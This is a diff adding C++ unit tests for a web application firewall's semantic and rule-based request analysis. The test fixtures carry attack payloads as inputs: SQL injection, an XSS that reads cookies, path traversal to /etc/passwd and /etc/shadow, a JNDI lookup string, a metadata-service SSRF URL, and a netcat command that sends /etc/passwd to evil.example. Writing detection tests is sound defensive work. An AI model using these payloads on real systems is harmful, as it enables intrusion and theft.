@@ -1,0 +1,356 @@
+// The semantic stage, the rule-engine stage and the decision at the end of Analyze.
+#include <gtest/gtest.h>
+
+#include "analyzers/sql/sql_parser_pool.h"
+#include "application/analyze.h"
+#include "application/fakes.h"
+#include "engine/bot/bot_detect.h"
+#include "engine/rules/path_exceptions.h"
+
+namespace quarn::application {
+namespace {
+
+using testing::Get;
+using testing::Harness;
+using testing::Post;
+
+class Env : public ::testing::Environment {
+ public:
+  void SetUp() override { analyzers::ProbeSQLParser(); }
+};
+const auto* kEnv = ::testing::AddGlobalTestEnvironment(new Env);
+
+const char* kSQLiQuery = "/search?q=1%27%20OR%201%3D1--";
+
+TEST(RequestInput, WholeInputAndParts) {
+  struct Case {
+    const char* name;
+    std::string uri, body;
+    domain::HeaderMap headers;
+    std::string wantWhole;
+    std::vector<std::pair<std::string, std::string>> wantParts;  // value, source
+  } cases[] = {
+      {"query_and_body", "/a?x=1%2B1&name=bob+smith&=anon&flag", "c=%3Cb%3E", {},
+       "/a?x=1+1&name=bob smith&=anon&flag\nc=<b>",
+       {{"c=<b>", "body"}, {"1 1", "query:x"}, {"bob smith", "query:name"}, {"anon", "query"}}},
+      {"encoded_amp_splits", "/a?q=a%26b%3Dc", "", {}, "/a?q=a&b=c", {{"a", "query:q"}, {"c", "query:b"}}},
+      {"no_query", "/a?", "", {}, "/a?", {}},
+      {"undecodable_body_raw", "/a", "x=%zz", {}, "/a\nx=%zz", {{"x=%zz", "body"}}},
+      // One broken escape must not hide the other parameters.
+      {"malformed_uri_lenient", "/s?a=1%27%20OR%201=1--&z=%zz", "", {}, "/s?a=1' OR 1=1--&z=%zz",
+       {{"1' OR 1=1--", "query:a"}, {"%zz", "query:z"}}},
+      {"headers_in_fixed_order", "/", "",
+       {{"cookie", {"sid=%27x"}}, {"Referer", {"https://r.example/"}}, {"X-Forwarded-For", {"1.2.3.4"}},
+        {"Accept", {"x"}}},
+       "/",
+       {{"https://r.example/", "header:Referer"}, {"sid='x", "header:Cookie"}, {"1.2.3.4", "header:X-Forwarded-For"}}},
+  };
+  for (const auto& c : cases) {
+    domain::IncomingRequest r;
+    r.URI = c.uri;
+    r.Body = c.body;
+    r.Headers = c.headers;
+    EXPECT_EQ(normalizedRequestInput(r), c.wantWhole) << c.name;
+    std::vector<std::pair<std::string, std::string>> got;
+    for (auto& p : semanticInputParts(r)) got.emplace_back(p.Value, p.Source);
+    EXPECT_EQ(got, c.wantParts) << c.name;
+  }
+}
+
+// A rule map whose SQL family gives the semantic base score and whose 920 family gives a small
+// rule-engine score.
+engine::RuleMap hybridMap(int64_t sqlBase, int64_t protocolBase) {
+  engine::RuleMap m;
+  m[942] = {"SQLi", sqlBase, 1, 1.0};
+  m[920] = {"Protocol", protocolBase, 1, 1.0};
+  m[913] = {"Scanner", 60, 1, 1.0};
+  return m;
+}
+
+TEST(SemanticStage, BlockAtThresholdEvenWithRuleEngineOff) {
+  Harness h;
+  engine::PathExceptionConfig pe;
+  pe.Path = "/search";
+  pe.DisableRuleBased = true;
+  h.config.PathExceptions = {pe};
+  engine::PreparePathExceptions(h.config.PathExceptions);
+  h.config.RuleMap = hybridMap(150, 20);
+  auto r = h.Run(Get(kSQLiQuery));
+  EXPECT_EQ(r.Action, "block");
+  EXPECT_EQ(r.AnalyzeMethod, "semantic");
+  EXPECT_EQ(r.Score, 150);
+  EXPECT_EQ(r.Categories, std::vector<std::string>{"SQLi"});
+  EXPECT_EQ(r.Message, "Request blocked: potential SQL injection detected.");
+  EXPECT_EQ(r.MatchSource, "query:q");
+  EXPECT_EQ(r.MatchDetail.rfind("sql:", 0), 0u) << r.MatchDetail;
+  EXPECT_EQ(r.CWE, "CWE-89");
+  EXPECT_EQ(r.MITRETechniques, std::vector<std::string>{"T1190"});
+  EXPECT_EQ(h.waf->calls, 0);
+  ASSERT_EQ(h.siem->events.size(), 1u);
+  EXPECT_EQ(h.siem->events[0].AnalyzeMethod, "semantic");
+  EXPECT_EQ(h.siem->events[0].MatchSource, "query:q");
+}
+
+TEST(SemanticStage, BelowThresholdWithRuleEngineOff) {
+  Harness h;
+  engine::PathExceptionConfig pe;
+  pe.Path = "/search";
+  pe.DisableRuleBased = true;
+  h.config.PathExceptions = {pe};
+  engine::PreparePathExceptions(h.config.PathExceptions);
+  h.config.RuleMap = hybridMap(100, 20);
+  auto r = h.Run(Get(kSQLiQuery));
+  EXPECT_EQ(r.Action, "allow");
+  EXPECT_EQ(r.Message, "path exception: rule-based engine disabled for this path");
+  EXPECT_EQ(r.AnalyzeMethod, "policy");
+}
+
+TEST(SemanticStage, HybridBlock) {
+  Harness h;
+  h.config.RuleMap = hybridMap(100, 20);
+  h.waf->ids = {920100};
+  auto r = h.Run(Get(kSQLiQuery));
+  EXPECT_EQ(r.Action, "block");
+  EXPECT_EQ(r.AnalyzeMethod, "hybrid");
+  EXPECT_EQ(r.Score, 150);  // 150/3 + max(100, 20)
+  EXPECT_EQ(r.RuleIDs, std::vector<int64_t>{920100});
+  EXPECT_EQ(r.Categories, std::vector<std::string>{"Protocol"});
+  EXPECT_EQ(r.MatchDetail.rfind("hybrid:sql:", 0), 0u) << r.MatchDetail;
+  EXPECT_EQ(r.CWE, "CWE-89");
+  EXPECT_EQ(r.Message, "Request blocked: Protocol.");
+  ASSERT_EQ(h.siem->events.size(), 1u);
+  EXPECT_EQ(h.siem->events[0].AnalyzeMethod, "hybrid");
+}
+
+TEST(SemanticStage, HybridFromSuppressedRulesTakesTheirCategories) {
+  Harness h;
+  h.config.RuleMap = hybridMap(100, 20);
+  (*h.config.RuleMap)[920].Sensitivity = 3;
+  h.config.Sensitivity = kSensitivitySafe;
+  h.waf->ids = {920100};
+  auto r = h.Run(Get(kSQLiQuery));
+  EXPECT_EQ(r.AnalyzeMethod, "hybrid");
+  EXPECT_EQ(r.Score, 150);
+  EXPECT_EQ(r.RuleIDs, std::vector<int64_t>{920100});
+  EXPECT_EQ(r.Categories, std::vector<std::string>{"Protocol"});
+}
+
+TEST(SemanticStage, NoMatchedRuleIsNotRaised) {
+  Harness h;
+  h.config.RuleMap = hybridMap(100, 20);
+  auto r = h.Run(Get(kSQLiQuery));
+  EXPECT_EQ(r.Action, "allow");
+  EXPECT_EQ(r.Score, 0);
+  EXPECT_EQ(r.Message, "Request allowed.");
+  EXPECT_TRUE(h.siem->events.empty());
+}
+
+TEST(SemanticStage, CleanScanSkipsRuleEngine) {
+  Harness h;
+  h.config.SkipRuleEngineWhenSemanticClean = true;
+  h.waf->ids = {942100};
+  auto r = h.Run(Get("/products?id=12"));
+  EXPECT_EQ(r.Action, "allow");
+  EXPECT_EQ(r.Message, "semantic clean: coraza skipped");
+  EXPECT_EQ(r.AnalyzeMethod, "semantic");
+  EXPECT_EQ(h.waf->calls, 0);
+}
+
+TEST(SemanticStage, RuleEngineErrorLetsThroughAndIsCounted) {
+  Harness h;
+  h.waf->error = "engine exploded";
+  uint64_t before = RuleEngineErrorCount();
+  auto r = h.Run(Get("/products?id=12"));
+  EXPECT_EQ(r.Action, "allow");
+  EXPECT_EQ(r.Message, "waf error: engine exploded");
+  EXPECT_EQ(r.AnalyzeMethod, "rule_based");
+  EXPECT_EQ(r.Score, 0);
+  EXPECT_EQ(RuleEngineErrorCount(), before + 1);
+  EXPECT_TRUE(h.siem->events.empty());
+}
+
+TEST(SemanticStage, OneCountedRuleLogs) {
+  Harness h;
+  h.config.RuleMap = hybridMap(180, 20);
+  h.waf->ids = {920100};
+  auto r = h.Run(Get("/products?id=12"));
+  EXPECT_EQ(r.Action, "log");
+  EXPECT_EQ(r.Score, 20);
+  EXPECT_EQ(r.Message, "Request allowed; logged for review.");
+  EXPECT_EQ(r.AnalyzeMethod, "rule_based");
+  EXPECT_EQ(r.MatchSource, "query:id");
+  ASSERT_EQ(h.siem->events.size(), 1u);
+  EXPECT_EQ(h.siem->events[0].MatchDetail, "Protocol");
+}
+
+TEST(SemanticStage, CategoryDisabledLog) {
+  Harness h;
+  h.config.RuleMap = hybridMap(0, 20);  // SQL family present with base score 0
+  h.config.EnableXSSSemantic = false;   // only the SQL adapter runs
+  auto r = h.Run(Get(kSQLiQuery));
+  EXPECT_EQ(r.Action, "log");
+  EXPECT_EQ(r.Score, 0);
+  EXPECT_EQ(r.Message, "Request allowed; logged (category disabled).");
+  EXPECT_EQ(r.AnalyzeMethod, "semantic");
+  EXPECT_EQ(r.Categories, std::vector<std::string>{"SQLi"});
+  EXPECT_EQ(r.CWE, "CWE-89");
+  ASSERT_EQ(h.siem->events.size(), 1u);
+}
+
+void botScoreMode(Harness& h, std::string mode) {
+  engine::BotProtectionConfig b;
+  b.Enabled = true;
+  b.Mode = std::move(mode);
+  b.BaseScore = 100;
+  b.UABlocklist = {"curl/"};
+  engine::PrepareBotProtection(&b);
+  h.config.BotProtection = b;
+}
+
+domain::IncomingRequest curlGet() {
+  auto r = Get("/products?id=12");
+  r.UserAgent = "curl/8.5.0";
+  r.Headers["User-Agent"] = {r.UserAgent};
+  return r;
+}
+
+TEST(SemanticStage, BotScoreAddsToRules) {
+  Harness h;
+  h.config.RuleMap = hybridMap(180, 20);
+  botScoreMode(h, "score");
+  h.waf->ids = {913100};  // 60
+  auto r = h.Run(curlGet());
+  EXPECT_EQ(r.Action, "block");
+  EXPECT_EQ(r.Score, 160);
+  EXPECT_EQ(r.AnalyzeMethod, "bot");
+  EXPECT_EQ(r.Categories, (std::vector<std::string>{"Scanner", "Bot"}));
+  EXPECT_EQ(r.MatchDetail.rfind("bot:", 0), 0u);
+  EXPECT_GT(r.MatchDetail.size(), 4u);
+}
+
+TEST(SemanticStage, BotLogModeAllowsWithCategory) {
+  Harness h;
+  botScoreMode(h, "log");
+  auto r = h.Run(curlGet());
+  EXPECT_EQ(r.Action, "allow");
+  EXPECT_EQ(r.Categories, std::vector<std::string>{"Bot"});
+  EXPECT_EQ(r.MatchDetail.rfind("bot:", 0), 0u);
+  EXPECT_TRUE(h.siem->events.empty());
+}
+
+TEST(SemanticStage, TemporaryBlockMessages) {
+  engine::BlockPolicyConfig bp;
+  bp.Enabled = true;
+  bp.BlockAfterNBlocks = 1;
+  bp.BlockDurationSec = 60;
+  bp.ApplyDefaults();
+
+  Harness rules;
+  rules.config.BlockPolicy = bp;
+  rules.config.RuleMap = hybridMap(180, 200);
+  rules.waf->ids = {920100};
+  auto r = rules.Run(Get("/products?id=12"));
+  EXPECT_EQ(r.AnalyzeMethod, "rule_based");
+  EXPECT_EQ(r.Message, "blocked; temporary block applied (exceeded threshold)");
+  EXPECT_FALSE(IsZero(r.BlockUntil));
+
+  Harness sem;
+  sem.config.BlockPolicy = bp;
+  sem.config.RuleMap = hybridMap(180, 20);
+  auto s = sem.Run(Get(kSQLiQuery));
+  EXPECT_EQ(s.AnalyzeMethod, "semantic");
+  EXPECT_EQ(s.Message, "Request blocked; temporary block applied (exceeded threshold).");
+  EXPECT_FALSE(IsZero(s.BlockUntil));
+}
+
+TEST(SemanticStage, EqualScoresKeepWholeInputSource) {
+  Harness h;
+  h.config.RuleMap = hybridMap(180, 20);
+  auto r = h.Run(Post("/comment", "text=1' OR 1=1--", "application/x-www-form-urlencoded"));
+  EXPECT_EQ(r.AnalyzeMethod, "semantic");
+  EXPECT_EQ(r.MatchSource, "path");
+}
+
+TEST(SemanticStage, SourceFromStrongerPart) {
+  Harness h;
+  h.config.RuleMap = hybridMap(100, 20);
+  (*h.config.RuleMap)[941] = {"XSS", 150, 1, 1.0};
+  // The whole input finds the SQL text first; the header part scores higher.
+  auto req = Get(kSQLiQuery);
+  req.Headers["Referer"] = {"https://x.example/?a=<script>alert(document.cookie)</script>"};
+  auto r = h.Run(req);
+  EXPECT_EQ(r.AnalyzeMethod, "semantic");
+  EXPECT_EQ(r.Categories, std::vector<std::string>{"XSS"});
+  EXPECT_EQ(r.MatchSource, "header:Referer");
+}
+
+TEST(SemanticStage, RuleOverrideThresholdsAndCategories) {
+  Harness h;
+  h.config.RuleMap = hybridMap(180, 20);
+  engine::PathExceptionConfig pe;
+  pe.Path = "/api";
+  engine::PathRuleOverride ro;
+  ro.BlockThreshold = 30;
+  ro.Categories["Protocol"] = {40, 1, 1.0};
+  pe.RuleOverride = ro;
+  h.config.PathExceptions = {pe};
+  engine::PreparePathExceptions(h.config.PathExceptions);
+  h.waf->ids = {920100};
+  auto r = h.Run(Get("/api/items"));
+  EXPECT_EQ(r.Action, "block");
+  EXPECT_EQ(r.Score, 40);
+  EXPECT_EQ(h.Run(Get("/other")).Action, "log");
+}
+
+TEST(SemanticStage, PathSemanticOverrideReplacesPolicy) {
+  Harness h;
+  h.config.RuleMap = hybridMap(180, 20);
+  (*h.config.RuleMap)[930] = {"LFI", 180, 1, 1.0};
+  engine::PathExceptionConfig pe;
+  pe.Path = "/search";
+  engine::PathSemanticOverride so;
+  engine::SemanticPolicyJSON lax;
+  lax.BlockThreshold = 1000;
+  lax.SoftThreshold = 1000;
+  so.LFI = lax;
+  pe.SemanticOverride = so;
+  h.config.PathExceptions = {pe};
+  engine::PreparePathExceptions(h.config.PathExceptions);
+  auto search = h.Run(Get("/search?file=..%2F..%2F..%2F..%2Fetc%2Fpasswd"));
+  auto other = h.Run(Get("/other?file=..%2F..%2F..%2F..%2Fetc%2Fpasswd"));
+  EXPECT_NE(search.Categories, std::vector<std::string>{"LFI"}) << search.MatchDetail;
+  EXPECT_EQ(other.Categories, std::vector<std::string>{"LFI"}) << other.MatchDetail;
+}
+
+TEST(SemanticStage, MalformedEscapeDoesNotHideParameters) {
+  Harness h;
+  h.config.RuleMap = hybridMap(180, 20);
+  auto r = h.Run(Get("/search?q=1%27%20OR%201%3D1--&z=%zz"));
+  EXPECT_EQ(r.Action, "block");
+  EXPECT_EQ(r.AnalyzeMethod, "semantic");
+}
+
+TEST(SemanticStage, VerdictIsDeterministic) {
+  Harness h;
+  h.config.RuleMap = testing::DefaultLikeRuleMap();
+  h.waf->ids = {920100};
+  auto req = Post("/api/v1/items?name=" + std::string(40, 'a') + "&q=%3Cimg%20src%3Dx%20onerror%3Dalert(1)%3E",
+                  R"({"cmd":"; cat /etc/passwd | nc evil.example 4444","path":"../../../../etc/shadow",)"
+                  R"("sql":"1' UNION SELECT password FROM users--","tpl":"${jndi:ldap://evil.example/x}"})",
+                  "application/json");
+  req.Headers["Referer"] = {"http://169.254.169.254/latest/meta-data/iam"};
+  req.Headers["Cookie"] = {"session=__import__('os').system('id')"};
+  PrecomputeSemanticConfig(h.config);
+  auto first = Analyze({}, req, h.config);
+  for (int i = 0; i < 100; ++i) {
+    auto r = Analyze({}, req, h.config);
+    ASSERT_EQ(r.Action, first.Action) << i;
+    ASSERT_EQ(r.Score, first.Score) << i;
+    ASSERT_EQ(r.MatchDetail, first.MatchDetail) << i;
+    ASSERT_EQ(r.MatchSource, first.MatchSource) << i;
+  }
+  EXPECT_EQ(first.Action, "block");
+}
+
+}  // namespace
+}  // namespace quarn::application
